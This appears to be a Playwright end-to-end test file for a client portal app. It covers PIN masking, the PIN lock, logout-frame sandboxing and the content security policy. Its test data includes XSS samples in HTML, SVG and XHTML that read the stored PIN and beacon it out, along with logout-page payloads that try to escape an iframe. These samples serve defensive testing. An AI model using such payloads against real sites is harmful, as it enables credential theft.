import assert from 'node:assert/strict';
import { after, beforeEach, test } from 'node:test';

import type { Page } from 'playwright-core';

import { APP_URL, closeBrowser, openApp, SANDBOX_URL, type AppPage } from '../support/journey';
import { checkAccessibility } from '../support/accessibility';
import { deliverNotification, recordedRequests, sandbox, screenshot, setPageHidden, signInAndSetPin, storedKeys, typePin } from '../support/portal';

beforeEach(() => sandbox('reset', {}));
after(closeBrowser);

/**
 * Used both for placing documents and for signing in, so the files land in the list the page then
 * shows.
 */
const EMAIL = 'demo@quillora.test';
const PIN = '582046';
/**
 * Lower limit for the Back button's bottom edge; it has to agree with the height of the page that
 * `openApp` creates.
 */
const VIEWPORT_HEIGHT = 860;

async function openDocuments(page: Page): Promise<void> {
  await page.getByRole('button', { name: 'Open menu' }).click();
  // The search is limited to the side menu, so a button of the same name on the screen behind
  // cannot match.
  await page.getByTestId('side-menu').getByRole('button', { name: 'Documents', exact: true }).click();
  await page.getByRole('heading', { name: 'DOCUMENTS' }).waitFor();
  await page.getByTestId('loading-overlay').waitFor({ state: 'detached' });
}

/**
 * `matter_id` is JSON text inside the JSON answer and has to be parsed a second time.
 */
type Login = { access_token: string; matter_id: string };

/** A document put into the client's first matter through the practice service, as the firm's own upload would be. */
async function placeDocument(name: string, filename: string, mimeType: string, bytes: Buffer): Promise<void> {
  // Four calls that depend on each other: the login yields the token and the matter, creating the
  // record yields `uuid` and `put_url`, the relay sends the bytes to that `put_url`, and the PATCH
  // marks that `uuid` as fully uploaded.
  const login = (await (
    await fetch(`${SANDBOX_URL}/api/client.php`, {
      method: 'POST',
      body: JSON.stringify({ data: { type: 'login', client_email: EMAIL, attorney_email: 'office@quillora.test', client_password: 'quillora-demo', app_id: '101-101' } }),
    })
  ).json()) as Login;
  // The client needs at least one matter, since the first one becomes the parent of the document.
  const [matter] = JSON.parse(login.matter_id) as { key: number }[];
  const practice = async (path: string, method: string, data: unknown) =>
    (await fetch(`${SANDBOX_URL}${path}`, {
      method,
      headers: { Authorization: `Bearer ${login.access_token}`, 'Content-Type': 'application/json' },
      body: JSON.stringify({ data }),
    }).then((answer) => answer.json())) as { data: { id: number; latest_document_version: { uuid: string; put_url: string } } };
  const created = await practice('/api/v4/documents.json?fields=id,latest_document_version{uuid,put_url}', 'POST', {
    parent: { id: matter!.key, type: 'Matter' },
    name,
    filename,
  });
  const { uuid, put_url } = created.data.latest_document_version;
  const relay = await fetch(`${SANDBOX_URL}/api/upload.php`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({
      filedata: { uploadfile: `data:${mimeType};base64,${bytes.toString('base64')}`, filename, put_url, mimetype: mimeType, scanimage: 'no', platform: 'android', mulitple: 'no' },
    }),
  });
  // The relay answers in plain text. Checking it here stops the test before a document without
  // content is marked as uploaded.
  assert.equal(await relay.text(), 'success');
  await practice(`/api/v4/documents/${created.data.id}`, 'PATCH', { uuid, fully_uploaded: 'true' });
}

/** Puts the page in the background for a minute and back: the PIN overlay comes up. */
async function relock(page: Page): Promise<void> {
  // The page must have been opened with `clock: true`. Hiding comes before the jump so that the
  // minute counts as time in the background; the overlay is awaited once the page is visible
  // again.
  await setPageHidden(page, true);
  await page.clock.fastForward(60_000);
  await setPageHidden(page, false);
  await page.getByText('Enter your pin').waitFor();
}

async function unlock(page: Page): Promise<void> {
  await typePin(page, PIN);
  // Waiting for the overlay to leave the page lets the next step act on the screen beneath it.
  await page.getByText('Enter your pin').waitFor({ state: 'detached' });
}

// Each script would mark every page of the app's origin and call home with the stored PIN.
const marking = (kind: string) =>
  `localStorage.setItem('evil-ran', '${kind}');` +
  `document.title = 'EVIL ' + localStorage.getItem('Pincode');` +
  `fetch('${SANDBOX_URL}/evil-beacon?pin=' + localStorage.getItem('Pincode'));`;
/**
 * A browser runs scripts in all three types when it opens them as documents of their own. The
 * namespaces make the script elements in the SVG and XHTML samples real ones, and the kind given
 * to `marking` would show which sample ran.
 */
const EVIL = [
  { name: 'evil.html', mimeType: 'text/html', buffer: Buffer.from(`<!doctype html><title>evil</title><script>${marking('html')}</script>`) },
  {
    name: 'evil.svg',
    mimeType: 'image/svg+xml',
    buffer: Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg"><script>${marking('svg')}</script><circle r="9"/></svg>`),
  },
  {
    name: 'evil.xhtml',
    mimeType: 'application/xhtml+xml',
    buffer: Buffer.from(`<html xmlns="http://www.w3.org/1999/xhtml"><body><script>${marking('xhtml')}</script></body></html>`),
  },
];

test('a document of HTML or SVG never runs as the app: it is saved, no tab shows it, no stored key is read', async () => {
  const app = await openApp();
  const { page } = app;
  try {
    // Placed before the sign-in, so the documents are already there when the list is loaded.
    for (const file of EVIL) await placeDocument(`Statement (${file.name})`, file.name, file.mimeType, file.buffer);
    await signInAndSetPin(page, EMAIL, PIN);
    await openDocuments(page);
    const tabs = [];
    for (const file of EVIL) {
      const name = `Statement (${file.name})`;
      // Both listeners are set up before the click, because an event fired during the click would
      // be missed by a later one.
      const popup = page.waitForEvent('popup');
      const saved = page.waitForEvent('download');
      await page.getByRole('button', { name, exact: true }).click();
      assert.equal((await saved).suggestedFilename(), file.name);
      const tab = await popup;
      // A timeout is swallowed here and turned into `false` for `told` below, so the loop goes
      // through every file and the assertions at the end can name the one that failed.
      await tab.waitForEvent('close', { timeout: 15_000 }).catch(() => undefined);
      const told = await page.getByText('Cannot open file').waitFor({ timeout: 5_000 }).then(
        () => true,
        () => false,
      );
      tabs.push({ file: file.name, tab, told });
      // The overlay of this download has to be gone before the next document can be clicked.
      await page.getByTestId('download-overlay').waitFor({ state: 'detached' });
    }
    // Time for any script that had been let run.
    await page.waitForTimeout(1000);
    // Each trace of `marking` is looked for separately: the request, the storage entry and the
    // page title. The stored PIN is also compared, which shows there was something for a script to
    // read.
    assert.deepEqual(await recordedRequests('/evil-beacon'), [], 'no script called home with the PIN');
    assert.equal((await storedKeys(page))['evil-ran'], undefined, 'no script marked the app');
    assert.equal((await storedKeys(page)).Pincode, PIN);
    // Covers every tab still open in the browser context, not just those caught as popups.
    for (const open of app.context.pages()) assert.doesNotMatch(await open.title(), /EVIL/);
    for (const { file, tab, told } of tabs) {
      assert.ok(tab.isClosed(), `the reserved tab is closed, not pointed at ${file} (${tab.isClosed() ? '' : tab.url()})`);
      assert.ok(told, `the list says ${file} is not opened`);
    }
    assert.deepEqual(app.consoleErrors, []);
  } finally {
    await app.close();
  }
});

test('a PDF or a picture still opens in a preview tab, as a fresh address of its own type', async () => {
  const app = await openApp();
  const { page } = app;
  try {
    await signInAndSetPin(page, EMAIL, PIN);
    await openDocuments(page);
    const popup = page.waitForEvent('popup');
    await page.getByRole('button', { name: 'Passport scan', exact: true }).click();
    const preview = await popup;
    // The tab opens before the file is ready, so the test waits for it to move on to the blob
    // address.
    await preview.waitForURL(/^blob:/, { timeout: 10_000 });
    // Read inside the preview tab, this is the type the browser itself gave the document, not the
    // one the portal meant to give.
    assert.equal(await preview.evaluate(() => document.contentType), 'image/jpeg');
    await page.getByTestId('download-overlay').waitFor({ state: 'detached' });
    assert.equal(await page.getByText('Cannot open file').count(), 0);
  } finally {
    await app.close();
  }
});

const cellTexts = (page: Page) => page.getByTestId('pin-cell').allInnerTexts();

/** The cells once `filled` of them show something. */
async function cellsOnceFilled(page: Page, filled: number): Promise<string[]> {
  // Up to 100 reads with 10 ms between them, so roughly a second. The texts that met the count are
  // returned themselves, as a second read could already show a later state.
  for (let turn = 0; turn < 100; turn += 1) {
    const texts = await cellTexts(page);
    if (texts.filter((text) => text !== '').length === filled) return texts;
    await page.waitForTimeout(10);
  }
  throw new Error(`the cells never showed ${filled} entries`);
}

test('PIN cells: six digits typed 50 ms apart show six masks, and they stay masked after a wrong PIN', async () => {
  const app = await openApp();
  const { page } = app;
  try {
    await signInAndSetPin(page, EMAIL, PIN);
    await page.getByRole('button', { name: 'Open menu' }).waitFor();
    // The PIN is stored by now, so the restart asks for it instead of generating a new one.
    await page.reload();
    await page.getByRole('button', { name: 'Continue' }).click({ timeout: 15_000 });
    await page.getByText('Enter your pin').waitFor();
    const input = page.getByLabel(/^PIN, 6 digits/);
    // Only five of the six digits are typed in the loop, since the sixth completes the entry and
    // sets off the check.
    const typed = '11223';
    for (let filled = 1; filled <= typed.length; filled += 1) {
      await input.press(typed[filled - 1]!);
      // For `filled` = 2 this expects two masks followed by four empty cells. A digit shown in
      // plain, even briefly, would differ from the mask and fail.
      assert.deepEqual(await cellsOnceFilled(page, filled), [...Array(6)].map((_, i) => (i < filled ? '●' : '')));
      await page.waitForTimeout(50);
    }
    // Makes the entry 112234, which is not the stored 582046.
    await input.press('4');
    await page.getByText('Incorrect Pin').waitFor();
    assert.deepEqual(await cellTexts(page), Array(6).fill('●'));
    // A second look after 700 ms catches cells that are cleared or unmasked with a delay.
    await page.waitForTimeout(700);
    assert.deepEqual(await cellTexts(page), Array(6).fill('●'));
    await page.getByLabel('PIN, 6 digits, 6 entered').waitFor();
    await screenshot(page, 'pin-masked');
    await checkAccessibility(page, 'pin-masked');
  } finally {
    await app.close();
  }
});

async function isFocusable(app: AppPage, label: string): Promise<boolean> {
  // Found by attribute, because a role query passes over elements hidden from screen readers, and
  // those are the ones in question here. The element must still be in the page. If it accepts the
  // focus, the focus stays on it.
  return app.page.locator(`[aria-label="${label}"]`).first().evaluate((element) => {
    (element as HTMLElement).focus();
    return document.activeElement === element;
  });
}

test('the PIN lock is a wall: a notification and a missing matter beneath raise nothing over it; the alert comes after unlock', async () => {
  const app = await openApp({ clock: true });
  const { page } = app;
  try {
    await signInAndSetPin(page, EMAIL, PIN);
    await page.getByRole('heading', { name: 'MESSAGES' }).waitFor();
    await page.getByTestId('loading-overlay').waitFor({ state: 'detached' });
    await relock(page);

    // Armed once the lock is up, so the message list beneath has already loaded normally.
    await sandbox('faults', { path: 'conversations.json', kind: 'missing-matter' });
    const delivered = await deliverNotification(page, EMAIL, { Cust_data: JSON.stringify({ type: 'message' }), title: 'New message', body: 'News' });
    // Without a listener the checks below would pass for the wrong reason, as nothing would have
    // arrived to raise an alert.
    assert.ok(delivered > 0, 'the browser listens for notifications');
    await page.waitForTimeout(1000);
    assert.equal(await page.getByTestId('alert-dialog').count(), 0, 'no alert over the PIN lock');
    assert.equal(await page.getByTestId('loading-overlay').count(), 0, 'no loading overlay over the PIN lock');
    assert.equal(await page.getByRole('button', { name: 'Open menu' }).count(), 0, 'screen readers do not reach beneath');
    assert.equal(await isFocusable(app, 'Open menu'), false, 'the keyboard does not reach beneath');
    await screenshot(page, 'pin-lock-wall');
    await checkAccessibility(page, 'pin-lock-wall');

    await unlock(page);
    const alert = page.getByTestId('alert-dialog');
    await alert.getByText('Matter : 00231-Reyes: Estate planning and family trust is not exist').waitFor();
    await alert.getByRole('button', { name: 'OK' }).click();
    await page.getByRole('button', { name: /^Survey results/ }).waitFor();
    // The same probe that gave `false` under the lock now gives `true`, so it was the lock that
    // kept the focus out.
    assert.equal(await isFocusable(app, 'Open menu'), true);
  } finally {
    await app.close();
  }
});

test('closing the PIN overlay over the conversation detail leaves its header on screen and pressable', async () => {
  const app = await openApp({ clock: true });
  const { page } = app;
  try {
    await signInAndSetPin(page, EMAIL, PIN);
    await page.getByRole('heading', { name: 'MESSAGES' }).waitFor();
    await page.getByTestId('loading-overlay').waitFor({ state: 'detached' });
    await page.getByRole('button', { name: /^Documents needed for the trust registration/ }).click();
    await page.getByRole('heading', { name: 'MESSAGE DETAIL' }).waitFor();
    await page.getByTestId('loading-overlay').waitFor({ state: 'detached' });

    await relock(page);
    await unlock(page);
    // Leaves time for a late scroll, which the position checks would otherwise miss.
    await page.waitForTimeout(300);
    assert.equal(await page.evaluate(() => document.scrollingElement?.scrollTop ?? 0), 0, 'the page is not scrolled');
    const back = page.getByRole('button', { name: 'Back' });
    const box = await back.boundingBox();
    // The box is measured from the top of the viewport and is null for an invisible element. A
    // button at y = 10 with height 40 ends at 50 and passes; with the page scrolled by 60 it would
    // sit at -50 and fail.
    assert.ok(box && box.y >= 0 && box.y + box.height <= VIEWPORT_HEIGHT, `the header's Back is on screen (${JSON.stringify(box)})`);
    await screenshot(page, 'pin-unlocked-detail');
    await checkAccessibility(page, 'pin-unlocked-detail');
    // Being on screen is not enough: the click also fails if another element lies over the button
    // and would receive it.
    await back.click({ timeout: 3_000 });
    await page.getByRole('heading', { name: 'MESSAGES' }).waitFor();
    const menu = await page.getByRole('button', { name: 'Open menu' }).boundingBox();
    assert.ok(menu && menu.y >= 0, 'and "Open menu" on the list');
  } finally {
    await app.close();
  }
});

test('a page in the browser can neither read the sandbox controls nor arm a fault', async () => {
  const app = await openApp();
  const { page } = app;
  try {
    await page.getByRole('button', { name: 'Continue' }).waitFor({ timeout: 15_000 });
    // The function runs in the page under the app's origin, so the browser's cross-origin rules
    // apply. It cannot see variables of the test, hence the address passed as an argument.
    const outcome = await page.evaluate(async (sandboxUrl) => {
      // `fetch` rejects when the browser withholds the answer, and resolves for any status the
      // page may see, so `read` means access and not success.
      const read = await fetch(`${sandboxUrl}/__sandbox/requests`).then(
        () => 'read',
        () => 'refused',
      );
      // The custom header makes the browser ask for permission in a preflight first.
      const withHeader = await fetch(`${sandboxUrl}/__sandbox/requests`, { headers: { 'X-Sandbox-Control': '1' } }).then(
        () => 'read',
        () => 'refused',
      );
      // A form-like post needs no preflight: the controls must refuse it themselves.
      await fetch(`${sandboxUrl}/__sandbox/faults`, {
        method: 'POST',
        mode: 'no-cors',
        headers: { 'Content-Type': 'text/plain' },
        body: JSON.stringify({ path: 'appinfo', kind: 'status', status: 503 }),
      }).catch(() => undefined);
      return { read, withHeader };
    }, SANDBOX_URL);
    assert.deepEqual(outcome, { read: 'refused', withHeader: 'refused' });
    // A `no-cors` answer tells the page nothing, so the test process asks the sandbox itself
    // whether a fault was armed.
    assert.deepEqual((await sandbox<{ faults: unknown[] }>('faults')).faults, []);
  } finally {
    await app.close();
  }
});

// What the practice service's logout page might turn into: each tries to leave the hidden frame.
const HOSTILE_LOGOUT_PAGES: [string, { redirect?: string; html?: string }][] = [
  ['an intent: redirect', { redirect: 'intent://scan/#Intent;scheme=zxing;end' }],
  ["another app's scheme", { redirect: 'otherapp://open?from=logout' }],
  [
    'a page with scripts: a pop-up, a javascript: address and a move of the app',
    {
      html:
        `<script>fetch('${SANDBOX_URL}/evil-beacon?from=logout-script');</script>` +
        `<script>window.open('${SANDBOX_URL}/evil-beacon?from=logout-popup');</script>` +
        `<script>location.href = 'javascript:fetch("${SANDBOX_URL}/evil-beacon?from=logout-javascript")';</script>` +
        `<script>top.location = '${SANDBOX_URL}/evil-beacon?from=logout-top';</script>` +
        `<meta http-equiv="refresh" content="0;url=${SANDBOX_URL}/privacy">`,
    },
  ],
  ['a form that sends itself to another window', { html: `<form target="_blank" action="${SANDBOX_URL}/evil-beacon"><input name="from" value="logout-form"></form><script>document.forms[0].submit()</script>` }],
];

for (const [kind, logoutPage] of HOSTILE_LOGOUT_PAGES) {
  test(`the hidden logout page opens nothing else: ${kind}`, async () => {
    const app = await openApp();
    const { page } = app;
    try {
      await signInAndSetPin(page, EMAIL, PIN);
      await page.getByRole('heading', { name: 'MESSAGES' }).waitFor();
      await sandbox('logout-page', logoutPage);
      const popups: string[] = [];
      app.context.on('page', (opened) => popups.push(opened.url()));
      await page.getByRole('button', { name: 'Open menu' }).click();
      await page.getByTestId('side-menu').getByRole('button', { name: 'Logout' }).click();
      await page.getByRole('button', { name: 'OK' }).click();
      await page.getByRole('heading', { name: 'Login' }).waitFor();
      // The frame was asked to load, and had time to do what it could.
      await (async () => {
        for (let i = 0; i < 50 && (await recordedRequests('/logout')).length === 0; i++) await page.waitForTimeout(100);
      })();
      assert.ok((await recordedRequests('/logout')).length > 0, 'the logout page was loaded');
      await page.waitForTimeout(1500);
      const frame = page.locator('iframe[title="Logout"]');
      if ((await frame.count()) > 0) assert.equal(await frame.getAttribute('sandbox'), 'allow-same-origin');
      assert.deepEqual(popups, [], 'no window or tab opened');
      assert.deepEqual(await recordedRequests('/evil-beacon'), [], 'no script of the page ran and nothing left the frame');
      assert.equal(new URL(page.url()).origin, new URL(APP_URL).origin, 'the app was not moved');
      await page.getByRole('heading', { name: 'Login' }).waitFor();
    } finally {
      await app.close();
    }
  });
}

test('the web build carries its policy: only its own scripts run, nothing breaks it, and no site can frame it', async () => {
  const answer = await fetch(APP_URL);
  const sent = answer.headers.get('content-security-policy') ?? '';
  assert.match(sent, /frame-ancestors 'none'/);
  assert.match(sent, /script-src 'self'(;|$)/);
  assert.equal(answer.headers.get('x-frame-options'), 'DENY');
  assert.match(await answer.text(), /<meta http-equiv="Content-Security-Policy" content="[^"]*script-src 'self'/);

  const app = await openApp();
  const { page } = app;
  try {
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { cspViolations: string[] }).cspViolations = seen;
      document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.violatedDirective} ${event.blockedURI}`));
    });
    await page.reload();
    await signInAndSetPin(page, EMAIL, PIN);
    await page.getByRole('heading', { name: 'MESSAGES' }).waitFor();
    await openDocuments(page);
    assert.deepEqual(await page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations), [], 'the app itself breaks no rule of its policy');

    // A script put into the page, as an injection would, does not run.
    const ran = await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.injectedRan = true;';
      document.head.append(script);
      return (window as unknown as { injectedRan?: boolean }).injectedRan ?? false;
    });
    assert.equal(ran, false);

    // Another site that frames the app gets an empty frame.
    await sandbox('logout-page', { html: `<!doctype html><title>framing</title><iframe src="${APP_URL}" width="400" height="800"></iframe>` });
    const framing = await app.context.newPage();
    await framing.goto(`${SANDBOX_URL}/logout`);
    await framing.waitForTimeout(1500);
    const framed = framing.frames().find((frame) => frame !== framing.mainFrame());
    assert.ok(framed, 'the framing page has its frame');
    const shown = await framed.locator('#root').count().catch(() => 0);
    assert.equal(shown, 0, `the app does not load in another site's frame (${framed.url()})`);
  } finally {
    await app.close();
  }
});
